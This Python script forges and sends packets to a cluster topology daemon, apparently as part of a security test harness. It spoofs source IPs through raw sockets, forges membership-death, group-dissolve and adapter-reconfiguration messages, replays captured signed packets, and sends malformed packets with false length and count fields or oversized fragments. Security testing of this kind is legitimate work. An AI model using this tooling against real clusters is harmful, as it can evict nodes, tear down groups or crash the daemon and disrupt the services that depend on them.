#!/usr/bin/python3
"""Forged packets for the attack scripts of the topology daemon, built with tpsvwire (an
independent reading of the formats), never with the daemon's code:
  group                     on a node, as root: the local daemon's group on network 0,
                            "GID MEMBER,MEMBER,..." (ids as ADDRESS:0xINSTANCE)
  send SRC DST GROUP WHAT [ARG...]
                            one packet to DST:4890 as the adapter SRC of the group
                            GROUP (what "group" printed, quoted): from this host's own
                            socket when SRC is one of its addresses, else through a raw
                            socket that writes SRC into the IP header (the switch
                            forging a node). WHAT:
      death ADDR            DEATH_IN_FAMILY naming the member at ADDR
      dissolve              DISSOLVE_GROUP
      relay PORT N,N,...    DAEMON_ROUTING_MESSAGE of 12 bytes "forged relay" to PORT
      config ADDR NEW [SERIAL]  ADAPTER_CONFIGURATION of a group of ADDR's: the
                            adapter defined at ADDR now at NEW
      kind N                a packet of kind N with 64 zero bytes of body
      pastlen               a HEART_BEAT whose len passes the bytes sent
      count                 a JOIN_REQUEST whose array claims 5000 ids
      big                   a GROUP_PROCLAIM of 65000 bytes (IP fragments)
  replay SRC DST HEX        the datagram HEX (a capture) again, as SRC
  pick PCAP SRC             a signed packet of SRC to one adapter in a capture, no
                            heartbeat (heartbeats are repeated as signed): "DST HEX"
"""

import os
import socket
import struct
import sys

sys.path.insert(0, "/usr/lib/zt-test")
from tpsvwire import client as c  # noqa: E402
from tpsvwire.bodies import AdapterConfiguration, ConfigEntry, DaemonRouting, DeathInFamily  # noqa: E402
from tpsvwire.packet import Id, Kind, Packet, ip_word, word_ip  # noqa: E402

PORT = 4890


def parse_id(text):
    addr, inst = text.split(":")
    return Id(ip_word(addr), int(inst, 16))


def cmd_group():
    me = socket.gethostbyname(socket.gethostname())
    with socket.socket(socket.AF_UNIX, socket.SOCK_STREAM) as s:
        s.connect(c.DEFAULT_SOCKET)
        s.settimeout(60)
        s.sendall(c.frame(c.get_adapter_group(me)))
        rec = c.Record.decode(c.recv_frame(s))
    members = [f"{word_ip(i.addr)}:0x{i.inst:08x}" for i in rec.decoded()]
    print(f"{word_ip(rec.group_id[0])}:0x{rec.group_id[1]:08x} {','.join(members)}")


def own_addresses():
    out = set()
    for line in os.popen("ip -4 -o addr show").read().splitlines():
        out.add(line.split()[3].split("/")[0])
    return out


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack(f"!{len(data) // 2}H", data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def send(src, dst, datagram):
    if src in own_addresses():
        with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as s:
            s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)  # a capture may be a broadcast
            s.bind((src, 0))
            s.sendto(datagram, (dst, PORT))
        return
    # The switch speaks for a node: the IP header written here, fragments and all.
    udp = struct.pack("!HHHH", PORT, PORT, 8 + len(datagram), 0) + datagram
    with socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW) as s:
        ident = os.getpid() & 0xFFFF
        step = 1480
        for off in range(0, len(udp), step):
            piece = udp[off:off + step]
            more = 0x2000 if off + step < len(udp) else 0
            header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(piece), ident, more | (off // 8), 64, 17, 0,
                                 socket.inet_aton(src), socket.inet_aton(dst))
            header = header[:10] + struct.pack("!H", checksum(header)) + header[12:]
            s.sendto(header + piece, (dst, 0))


def build(src, dst, group, what, args):
    gid_text, members_text = group.split()
    gid = parse_id(gid_text)
    members = {word_ip(i.addr): i for i in map(parse_id, members_text.split(","))}
    inst = next(iter(members.values())).inst
    me = members.get(src, Id(ip_word(src), inst))
    to = members.get(dst, Id(ip_word(dst), inst))
    head = dict(from_id=me, from_group=gid, to_id=to, to_group=gid, requestor=ip_word(src),
                reserved=int(__import__("time").time()))
    if what == "death":
        return Packet(Kind.DEATH_IN_FAMILY, DeathInFamily(members[args[0]]).encode(), **head).encode()
    if what == "dissolve":
        return Packet(Kind.DISSOLVE_GROUP, b"", **head).encode()
    if what == "relay":
        nodes = [int(n) for n in args[1].split(",")]
        body = DaemonRouting(int(args[0]), nodes, b"forged relay").encode()
        return Packet(Kind.DAEMON_ROUTING_MESSAGE, body, **head).encode()
    if what == "config":
        # The configuration of a group of the adapter's own (the receiver's group's own
        # configuration it would not apply).
        serial = int(args[2]) if len(args) > 2 else 1
        entry = ConfigEntry("eth0", 0, 0, ip_word(args[0]), ip_word(args[1]))
        body = AdapterConfiguration(Id(ip_word(args[0]), 0x40000999), serial, [entry]).encode()
        return Packet(Kind.ADAPTER_CONFIGURATION, body, **head).encode()
    if what == "kind":
        return Packet(int(args[0]), bytes(64), **head).encode()
    if what == "pastlen":
        return Packet(Kind.HEART_BEAT, bytes(16), length=400, **head).encode()
    if what == "count":
        return Packet(Kind.JOIN_REQUEST, struct.pack("<i", 4999) + bytes(64), **head).encode()
    if what == "big":
        return Packet(Kind.GROUP_PROCLAIM, b"", **head).encode() + bytes(65000 - 76)
    sys.exit(f"unknown packet {what}")


def cmd_pick(path, src):
    sys.path.insert(0, os.path.dirname(os.path.realpath(__file__)))
    from tpsv_pcap import frames
    from tpsvwire.packet import WireError
    for _, s, _, dst, payload in frames(path):
        try:
            p = Packet.decode(payload)
        except WireError:
            continue
        if s == src and p.is_signed and p.kind not in (Kind.HEART_BEAT, Kind.PING_ACK) and \
                not dst.endswith(".255"):
            print(dst, payload.hex())
            return
    sys.exit(f"no signed packet of {src} but heartbeats")


def main(argv):
    if argv[:1] == ["group"]:
        cmd_group()
    elif len(argv) >= 5 and argv[0] == "send":
        send(argv[1], argv[2], build(argv[1], argv[2], argv[3], argv[4], argv[5:]))
    elif len(argv) == 4 and argv[0] == "replay":
        send(argv[1], argv[2], bytes.fromhex(argv[3]))
    elif len(argv) == 3 and argv[0] == "pick":
        cmd_pick(argv[1], argv[2])
    else:
        sys.exit(__doc__)


if __name__ == "__main__":
    main(sys.argv[1:])
